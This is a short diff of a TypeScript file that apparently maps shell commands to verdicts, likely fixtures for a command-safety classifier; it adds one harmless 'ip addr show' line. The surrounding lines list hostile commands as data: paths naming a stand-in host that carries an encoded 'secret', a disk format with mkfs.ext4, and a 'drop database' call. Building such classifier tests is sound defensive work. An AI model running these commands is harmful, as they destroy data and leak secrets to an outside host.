@@ -314,6 +314,7 @@ const verdicts: Record<string, string> = {
     ls /var/run/../net/c2VjcmV0.evil.example/x
     docker compose -f /net/c2VjcmV0.evil.example/compose.yml ps
     ip link s eth1 name x
+    ip addr show br_netfilter
     pip show --local .bashrc
     mkfs.ext4 /dev/sdb1
     mysql -e "drop database shop"
